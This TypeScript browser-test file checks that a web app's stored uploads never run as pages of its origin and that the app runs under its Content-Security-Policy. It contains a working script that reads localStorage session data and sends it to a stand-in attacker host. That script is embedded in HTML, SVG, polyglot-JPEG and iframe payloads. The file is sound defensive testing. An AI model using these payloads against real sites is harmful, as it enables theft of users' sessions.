// Stored files must never run as pages of the app's origin, and the app itself runs
// under its Content-Security-Policy without violating it.

import type { Page } from "playwright-core";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { cspOf, newPhone, startStack, visiblePage, type Stack } from "./harness";

/**
 * Part of the storage address, used both to upload a file and to build its download link. The two
 * have to agree.
 */
const BUCKET = "zemlar-local.appspot.com";

/**
 * One server for the whole file, set in `beforeAll`. Accounts and stored files from earlier tests
 * are still there in later ones.
 */
let stack: Stack;
/**
 * The attacker's site. The browser's requests to it are answered by the test (a public address as
 * far as Chromium knows: a loopback collector would be refused by its local-network protection).
 */
const COLLECTOR = "https://collector.example";
/** Every request the attacker's site received: what a script on the app's origin managed to send out. */
const stolen: string[] = [];

beforeAll(async () => {
  stack = await startStack();
});

afterAll(async () => {
  // If the start failed, `stack` is undefined, and the `?.` keeps this hook from adding a second
  // error.
  await stack?.stop();
});

/** The attacks' phones open stored files whose sandbox refuses their styles and scripts: violations there are the point. */
async function phone(options: { readonly expectCspViolations?: boolean } = { expectCspViolations: true }): Promise<Page> {
  const page = await newPhone(stack, options);
  // Set on the browser context and not on the page, so requests from a second tab of the same
  // phone are caught as well.
  await page.context().route(`${COLLECTOR}/**`, async (route) => {
    // Stored decoded, so tests can search for plain text such as `loot=` or `blocked:` without
    // thinking about percent signs.
    stolen.push(decodeURIComponent(route.request().url()));
    // An empty 204 answer completes the request without touching the network. The CORS header lets
    // a `fetch` from another origin succeed too.
    await route.fulfill({ status: 204, headers: { "access-control-allow-origin": "*" } });
  });
  return page;
}

/** What the attacker stores: a script that sends the app origin's localStorage out, every way it can. */
const stealer = (): string => `
  const loot = (() => { try { return JSON.stringify(localStorage); } catch (error) { return "blocked:" + error.name; } })();
  const to = ${JSON.stringify(COLLECTOR)} + "/?loot=" + encodeURIComponent(loot);
  try { navigator.sendBeacon(to); } catch {}
  try { fetch(to, { mode: "no-cors" }); } catch {}
  try { new Image().src = to; } catch {}
  try { document.title = "ran:" + loot; } catch {}`;

/**
 * Returns only after the address reaches `/home`. Callers navigate or read localStorage right
 * afterwards, which would race with the sign-in otherwise.
 */
async function signIn(page: Page, email: string, password: string): Promise<void> {
  const field = (label: string) => visiblePage(page).getByLabel(label, { exact: true });
  await field("E-MAIL").waitFor({ state: "visible", timeout: 30_000 });
  await field("E-MAIL").fill(email);
  await field("SENHA").fill(password);
  await visiblePage(page).getByRole("button", { name: "ENTRAR" }).click();
  await page.waitForURL(/\/home/, { timeout: 30_000 });
}

/** A representative signed in in the app: their session is in the app origin's localStorage. */
async function victim(): Promise<Page> {
  const page = await phone();
  await page.goto(stack.appUrl);
  await signIn(page, stack.server.config.demoEmail, stack.server.config.demoPassword);
  // A precondition for the tests that follow: with an empty localStorage there would be no session
  // to read, and an attempt to send it would prove little.
  expect(await page.evaluate(() => Object.keys(localStorage).length)).toBeGreaterThan(0);
  return page;
}

/** The attacker, another representative, with an ID token for the storage API. */
async function attacker(): Promise<{ uid: string; idToken: string }> {
  const email = `attacker-${Date.now()}@example.com`;
  const { uid } = await stack.server.admin.createUser({ email, password: "attacker pass 1", fullName: "Atacante Teste" });
  // The admin call gives only the `uid`. The ID token comes from the ordinary sign-in endpoint, so
  // uploads carry the rights of a normal user and not those of the admin interface.
  const answer = await fetch(`${stack.appUrl}/auth/sign-in`, {
    method: "POST",
    headers: { "content-type": "application/json" },
    body: JSON.stringify({ email, password: "attacker pass 1" }),
  });
  const { idToken } = (await answer.json()) as { idToken: string };
  return { uid, idToken };
}

/**
 * Posts `body` under the user's own `gridImages` folder and reports how the server took it. A null
 * `contentType` sends no header from here, though `fetch` itself adds `text/plain;charset=UTF-8`
 * for a string body.
 */
async function upload(who: { uid: string; idToken: string }, name: string, body: Uint8Array | string, contentType: string | null) {
  const path = `profiles/${who.uid}/gridImages/${name}`;
  // `encodeURIComponent` turns the slashes into `%2F`. In the query here that is harmless, but in
  // the download link below it is what keeps `profiles/u1/gridImages/a.jpg` a single path segment.
  const answer = await fetch(`${stack.appUrl}/v0/b/${BUCKET}/o?name=${encodeURIComponent(path)}`, {
    method: "POST",
    headers: { authorization: `Bearer ${who.idToken}`, ...(contentType ? { "content-type": contentType } : {}) },
    body: body as BodyInit,
  });
  // A refused upload has no metadata, so `contentType` and `url` are null and only `status` tells
  // what happened. On success `contentType` is the type the server recorded, which can differ from
  // the one sent.
  const metadata = answer.ok ? ((await answer.json()) as { downloadTokens: string; contentType: string }) : null;
  return {
    status: answer.status,
    contentType: metadata?.contentType ?? null,
    url: metadata ? `${stack.appUrl}/v0/b/${BUCKET}/o/${encodeURIComponent(path)}?alt=media&token=${metadata.downloadTokens}` : null,
  };
}

/** Opens `url` in the victim's browser as a page, and what that page could read. */
async function open(page: Page, url: string): Promise<{ downloaded: boolean; storage: string; title: string }> {
  // Listening starts before the navigation, or a quick download could be missed. The second
  // handler turns the five-second timeout into false, so a page that opens normally leaves no
  // unhandled rejection behind.
  const download = page.waitForEvent("download", { timeout: 5000 }).then(
    () => true,
    () => false,
  );
  // When an address turns into a download, Playwright rejects `goto` with "Download is starting".
  // Only that error counts as not navigated; others are passed on and fail the test.
  const navigated = await page.goto(url).then(
    () => true,
    (error: Error) => (/Download is starting/.test(error.message) ? false : Promise.reject(error)),
  );
  // The download is awaited only when the navigation was given up, which spares files that do open
  // the full five seconds.
  const downloaded = navigated ? false : await download;
  // After a download the tab still shows the previous document, so its title and storage would
  // describe the app and not the file. Empty strings are returned instead.
  if (!navigated) return { downloaded, storage: "", title: "" };
  // Gives a script in the file time to run and change the title before it is read.
  await page.waitForTimeout(500);
  // Runs inside the opened document. In a sandbox with an opaque origin, merely touching
  // `localStorage` throws, and the result becomes `blocked:SecurityError`.
  const storage = await page.evaluate(() => {
    try {
      return JSON.stringify(localStorage);
    } catch (error) {
      return `blocked:${(error as Error).name}`;
    }
  });
  // The script's last step sets a title beginning with `ran:`, so the title tells whether it ran
  // even if none of its requests got out.
  return { downloaded, storage, title: await page.title() };
}

describe("stored files in a signed-in browser", () => {
  it("the attack works when HTML is served as a page of the app's origin (the control)", async () => {
    const page = await victim();
    // Served the old way: the bytes as text/html at the app's origin, no sandbox.
    await page.route(`${stack.appUrl}/control-attack.html`, (route) =>
      route.fulfill({ status: 200, contentType: "text/html", body: `<!doctype html><script>${stealer()}</script>` }),
    );
    await page.goto(`${stack.appUrl}/control-attack.html`);
    // Needs an entry that carries readable storage, not a `blocked:` one. Without this proof that
    // the script and the collecting route work, an empty `stolen` in the other tests would mean
    // nothing.
    await expect.poll(() => stolen.some((entry) => entry.includes("loot=") && !entry.includes("blocked:"))).toBe(true);
    // The array is shared by the whole file and later tests expect it empty. Setting the length
    // empties the same array the route handler pushes into.
    stolen.length = 0;
  });

  it("refuses the attacker's HTML and SVG uploads, whatever they claim to be", async () => {
    const who = await attacker();
    const html = `<!doctype html><html><body><script>${stealer()}</script></body></html>`;
    const svg = `<svg xmlns="http://www.w3.org/2000/svg"><script>${stealer()}</script></svg>`;
    // The file names all end in `.jpg`, while the declared type is the true one, absent, or a
    // false `image/jpeg`. Neither name nor header may get markup accepted.
    for (const [name, body, type] of [
      ["a.jpg", html, "text/html"],
      ["b.jpg", html, null],
      ["c.jpg", html, "image/jpeg"],
      ["d.jpg", svg, "image/svg+xml"],
      ["e.jpg", svg, null],
    ] as const) {
      // The name is compared along with the status so that a failure says which of the cases it
      // was. 415 is the HTTP status for an unsupported media type.
      expect({ name, status: (await upload(who, name, body, type)).status }).toEqual({ name, status: 415 });
    }
  });

  it("serves a JPEG/HTML polyglot as a picture that runs nothing", async () => {
    const who = await attacker();
    const jpegHead = Uint8Array.from([0xff, 0xd8, 0xff, 0xe0, 0x00, 0x10, 0x4a, 0x46, 0x49, 0x46, 0x00]);
    // One body with the picture header first and the markup after it, so it begins as an image but
    // would run a script if a browser treated it as HTML.
    const body = new Uint8Array([...jpegHead, ...new TextEncoder().encode(`<html><script>${stealer()}</script></html>`)]);
    const stored = await upload(who, "polyglot.jpg", body, "text/html");
    // It was sent as `text/html` but is recorded as `image/jpeg`, so the stored type follows the
    // bytes and not the header. This is the counterpart of `c.jpg` above, which claims to be a
    // JPEG and is refused.
    expect(stored).toMatchObject({ status: 200, contentType: "image/jpeg" });
    const page = await victim();
    const seen = await open(page, stored.url!);
    expect(seen.title).not.toMatch(/^ran:/);
    // The document is sandboxed: even the test's own look finds no storage of the app's origin.
    expect(seen.storage).toBe("blocked:SecurityError");
    await page.waitForTimeout(500);
    // Covers the beacon, the `fetch` and the image request together, since each of them would land
    // in this array.
    expect(stolen).toEqual([]);
  });

  it("opens a company SVG with a script as a picture whose script never runs", async () => {
    // Stored through the admin interface, because a user's upload of an SVG is answered with 415.
    // The script is there twice, as `onload` and as an element; quotes become `&quot;` because the
    // attribute is itself enclosed in double quotes.
    const put = await stack.server.admin.putFile(
      "settings/evil.svg",
      new TextEncoder().encode(`<svg xmlns="http://www.w3.org/2000/svg" onload="${stealer().replace(/"/g, "&quot;")}"><script>${stealer()}</script><rect width="10" height="10"/></svg>`),
      "image/svg+xml",
    );
    const page = await victim();
    const seen = await open(page, put.downloadUrl);
    // Must have opened as a document. Had it been downloaded, the title and storage would be empty
    // strings, and the title check below would pass without proving anything.
    expect(seen.downloaded).toBe(false);
    expect(seen.title).not.toMatch(/^ran:/);
    expect(seen.storage).toBe("blocked:SecurityError");
    // Shown inside the app's page as a picture, it runs nothing either.
    await page.goto(stack.appUrl);
    await page.evaluate((src) => {
      const img = document.createElement("img");
      img.src = src;
      document.body.append(img);
      // Resolves on load and on error alike, so a picture that cannot be shown does not hang the
      // test. Both handlers are set in the same task as `src`, before either event can fire.
      return new Promise((resolve) => (img.onload = img.onerror = resolve));
    }, put.downloadUrl);
    await page.waitForTimeout(500);
    expect(stolen).toEqual([]);
  });

  it("hands a company HTML file over as a download instead of opening it", async () => {
    const put = await stack.server.admin.putFile("trainings/t1/material.html", new TextEncoder().encode(`<!doctype html><script>${stealer()}</script>`), "text/html");
    const page = await victim();
    const seen = await open(page, put.downloadUrl);
    // For a download `open` returns empty strings for title and storage, so only this flag and the
    // empty `stolen` list carry the result.
    expect(seen.downloaded).toBe(true);
    await page.waitForTimeout(500);
    expect(stolen).toEqual([]);
  });

  it("keeps a stored HTML file out of the app's frames", async () => {
    // The name ends in `.txt` but the stored type is `text/html`, the type under which a frame
    // would run the script.
    const put = await stack.server.admin.putFile("medias/evil/frame.txt", new TextEncoder().encode(`<script>${stealer()}</script>`), "text/html");
    const page = await victim();
    await page.evaluate((src) => {
      const frame = document.createElement("iframe");
      frame.src = src;
      document.body.append(frame);
      return new Promise((resolve) => {
        frame.onload = resolve;
        // A refused frame may never report `load`, so two seconds end the wait in any case. If
        // both happen, the second `resolve` has no effect.
        setTimeout(resolve, 2000);
      });
    }, put.downloadUrl);
    await page.waitForTimeout(500);
    expect(stolen).toEqual([]);
  });
});

describe("the app under its Content-Security-Policy", () => {
  it("signs in, opens a video piece, reloads and goes back without a violation", async () => {
    // The empty object replaces the whole default argument, so `expectCspViolations` is not set
    // here, unlike on the phones above.
    const page = await phone({});
    // Taken before the first navigation, so violations while the app is loading are counted too.
    const csp = cspOf(page);
    await page.goto(stack.appUrl);
    await signIn(page, stack.server.config.demoEmail, stack.server.config.demoPassword);
    await page.goto(`${stack.appUrl}/media?mediaId=m01`);
    // `readyState` 2 means the current frame is available, so the video data was really loaded
    // under the policy and not just an element created. The `null` fills the argument slot that
    // comes before the options.
    await page.waitForFunction(() => [...document.querySelectorAll("video")].some((video) => video.readyState >= 2), null, { timeout: 30_000 });
    await page.reload();
    await page.waitForFunction(() => [...document.querySelectorAll("video")].some((video) => video.readyState >= 2), null, { timeout: 30_000 });
    // A reload adds no history entry, so this goes back from the media screen to what was open
    // before it.
    await page.goBack();
    await page.waitForTimeout(1000);
    expect(csp.lines()).toEqual([]);
    csp.stop();
  });

  it("the watch reports each refusal once: inline script, eval, a plain-http picture", async () => {
    const page = await phone({ expectCspViolations: true });
    const csp = cspOf(page);
    // A script of the app's own origin that tries eval (code the test evaluates is exempt from the policy).
    await page.route(`${stack.appUrl}/assets/eval-probe.js`, (route) =>
      route.fulfill({ status: 200, contentType: "text/javascript", body: "try { (0, eval)('window.evalRan = true'); } catch {}" }),
    );
    await page.goto(stack.appUrl);
    // `evaluate` itself is exempt from the policy, but elements it adds to the document are not.
    // The inline script, the probe file and the picture are therefore judged like the app's own.
    await page.evaluate(() => {
      const script = document.createElement("script");
      script.textContent = "window.inlineRan = true";
      document.head.append(script);
      const probe = document.createElement("script");
      probe.src = "/assets/eval-probe.js";
      document.head.append(probe);
      const img = document.createElement("img");
      img.src = "http://127.0.0.2:9/pixel.png";
      document.body.append(img);
    });
    // Waits for at least three reports, then half a second more for extra ones. The exact list
    // below can then show a duplicate as well as a missing report.
    await expect.poll(() => csp.violations().length).toBeGreaterThanOrEqual(3);
    await page.waitForTimeout(500);
    // A report alone does not prove that the code was stopped. Both flags still being undefined
    // shows that neither the inline script nor the eval ran.
    expect(await page.evaluate(() => [(window as { inlineRan?: boolean }).inlineRan, (window as { evalRan?: boolean }).evalRan])).toEqual([undefined, undefined]);
    const found = csp.violations().map((violation) => `${violation.directive} ${violation.blocked}`);
    // Reports can arrive in any order, hence the sort. A space sorts before a hyphen, so
    // `script-src eval` comes ahead of `script-src-elem inline`.
    expect(found.sort()).toEqual(["img-src http://127.0.0.2:9/pixel.png", "script-src eval", "script-src-elem inline"]);
    csp.stop();
    // A fourth violation, made on purpose after `stop()`. The count has to stay at 3, which shows
    // that the watch no longer listens but keeps what it has found.
    await page.evaluate(() => {
      const script = document.createElement("script");
      script.textContent = "1";
      document.head.append(script);
    });
    await page.waitForTimeout(300);
    expect(csp.violations()).toHaveLength(3);
  });
});
